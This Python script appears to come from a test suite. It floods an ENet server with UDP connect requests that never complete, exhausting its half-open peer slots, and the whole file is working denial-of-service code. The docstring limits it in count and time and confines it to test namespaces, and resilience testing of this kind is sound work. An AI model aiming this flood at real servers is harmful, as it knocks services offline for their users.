#!/usr/bin/env python3
"""Connection requests that never finish: UDP datagrams that open an ENet handshake (a CONNECT
command) and never answer the host's reply, each with a connect id of its own, so the host
holds a half-open peer for each until it lets it go.

Usage: HalfOpenFlood.py HOST PORT COUNT [SECONDS [PERIOD]]
Sends COUNT requests at once; with SECONDS, sends COUNT more every PERIOD seconds (0.25) for
that long. Prints "flood: first COUNT requests sent", and "flood: N requests sent" at the end. Bounded in count and time; it sends only
to HOST, which the test gives as an address of its own namespaces."""

import random
import socket
import struct
import sys
import time

PROTOCOL_MAXIMUM_PEER_ID = 0x0FFF
COMMAND_CONNECT = 2
COMMAND_FLAG_ACKNOWLEDGE = 0x80


def connect_request(connect_id, sequence):
    # Protocol header without the sent time: the peer id "none".
    header = struct.pack(">H", PROTOCOL_MAXIMUM_PEER_ID)
    command = struct.pack(">BBH", COMMAND_CONNECT | COMMAND_FLAG_ACKNOWLEDGE, 0xFF, sequence)
    # outgoing peer id, incoming and outgoing session, mtu, window, channels, bandwidths,
    # throttle interval, acceleration, deceleration, connect id, data.
    body = struct.pack(">HBBIIIIIIIIII", 0, 0xFF, 0xFF, 1400, 32768, 2, 0, 0, 5000, 2, 2, connect_id, 0)
    return header + command + body


def main():
    host, port, count = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
    seconds = float(sys.argv[4]) if len(sys.argv) > 4 else 0.0
    period = float(sys.argv[5]) if len(sys.argv) > 5 else 0.25
    seconds = min(seconds, 300.0)
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.setblocking(False)
    sent = 0
    end = time.monotonic() + seconds
    while True:
        for _ in range(count):
            sock.sendto(connect_request(random.getrandbits(32), 1), (host, port))
            sent += 1
        # The host's replies are read and dropped, never answered.
        try:
            while True:
                sock.recv(2048)
        except BlockingIOError:
            pass
        if sent == count:
            print("flood: first %d requests sent" % count, flush=True)
        if time.monotonic() >= end:
            break
        time.sleep(period)
    print("flood: %d requests sent" % sent, flush=True)


if __name__ == "__main__":
    main()
